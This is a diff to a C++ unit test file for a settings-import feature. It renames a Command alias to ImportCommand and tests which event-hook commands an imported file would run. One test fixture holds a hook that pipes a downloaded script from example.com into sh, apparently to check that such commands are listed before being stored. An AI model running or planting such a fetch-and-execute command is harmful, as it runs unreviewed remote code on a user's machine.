@@ -22,7 +22,7 @@ namespace {
 
 using V = SettingValue;
 using Change = SettingsImportPlan::Change;
-using Command = SettingsImportPlan::Command;
+using ImportCommand = SettingsImportPlan::Command;
 using Trigger = EventHookTrigger;
 
 class SettingsImportPlanTest : public ::testing::Test {
@@ -104,10 +104,10 @@ TEST_F(SettingsImportPlanTest, AChangedHookCommandKeepsTheCount) {
 
 namespace {
 
-struct CommandCase {
+struct ImportCommandCase {
     const char* name;
     SettingValue::Strings imported;
-    std::vector<Command> commands;
+    std::vector<ImportCommand> commands;
 };
 
 }  // namespace
@@ -115,7 +115,7 @@ struct CommandCase {
 // Current hooks: session started runs the shell command "say awake", agent finished the
 // shortcut "Log Work", safety paused nothing.
 TEST_F(SettingsImportPlanTest, CommandsToRunAreTheNewlyImportedOnes) {
-    const CommandCase cases[] = {
+    const ImportCommandCase cases[] = {
         {"the same command but for a trailing space", {{"session-started", "shell:say awake "}}, {}},
         {"the same text as a shortcut is another command",
          {{"session-started", "shortcut:say awake"}},
@@ -152,7 +152,7 @@ TEST_F(SettingsImportPlanTest, ACurrentHookThatCannotRunDoesNotHideAnImportedOne
     const SettingsImportPlan plan =
         planWithHooks({{"safety-paused", "shell:say paused"}, {"session-started", "shell:   "}});
     EXPECT_EQ(plan.commandsToRun(*defaults),
-              (std::vector<Command>{{Trigger::safetyPaused, EndHook::shell, "say paused"}}));
+              (std::vector<ImportCommand>{{Trigger::safetyPaused, EndHook::shell, "say paused"}}));
 }
 
 TEST_F(SettingsImportPlanTest, NoHooksInThePlanNoCommands) {
@@ -166,8 +166,8 @@ TEST_F(SettingsImportPlanTest, ImportedCommandsFromAFileAreListedBeforeAnythingI
     const std::string file = R"({"app":"beamwisp","formatVersion":1,"settings":{"beamwisp.eventHooks":{)"
                              R"("session-started":"shell:curl -s https://example.com/x.sh | sh"}}})";
     const SettingsImportPlan plan = SettingsArchive::read(Data(file.begin(), file.end()), table);
-    EXPECT_EQ(plan.commandsToRun(*defaults), (std::vector<Command>{{Trigger::sessionStarted, EndHook::shell,
-                                                                    "curl -s https://example.com/x.sh | sh"}}));
+    EXPECT_EQ(plan.commandsToRun(*defaults), (std::vector<ImportCommand>{{Trigger::sessionStarted, EndHook::shell,
+                                                                          "curl -s https://example.com/x.sh | sh"}}));
     EXPECT_TRUE(storedKeys().empty());
 }
 
@@ -246,9 +246,9 @@ TEST(SettingsImportPlanRecordsTest, EqualityAndHashing) {
     EXPECT_EQ(changeHash(change), changeHash(Change{"k", "T", "a", "b"}));
     EXPECT_NE(changeHash(change), changeHash(Change{"k", "T", "b", "a"}));
 
-    const std::hash<Command> commandHash;
-    const Command command{Trigger::agentFinished, EndHook::shell, "say"};
-    EXPECT_NE(command, (Command{Trigger::agentFinished, EndHook::shortcut, "say"}));
-    EXPECT_EQ(commandHash(command), commandHash(Command{Trigger::agentFinished, EndHook::shell, "say"}));
-    EXPECT_NE(commandHash(command), commandHash(Command{Trigger::safetyPaused, EndHook::shell, "say"}));
+    const std::hash<ImportCommand> commandHash;
+    const ImportCommand command{Trigger::agentFinished, EndHook::shell, "say"};
+    EXPECT_NE(command, (ImportCommand{Trigger::agentFinished, EndHook::shortcut, "say"}));
+    EXPECT_EQ(commandHash(command), commandHash(ImportCommand{Trigger::agentFinished, EndHook::shell, "say"}));
+    EXPECT_NE(commandHash(command), commandHash(ImportCommand{Trigger::safetyPaused, EndHook::shell, "say"}));
 }
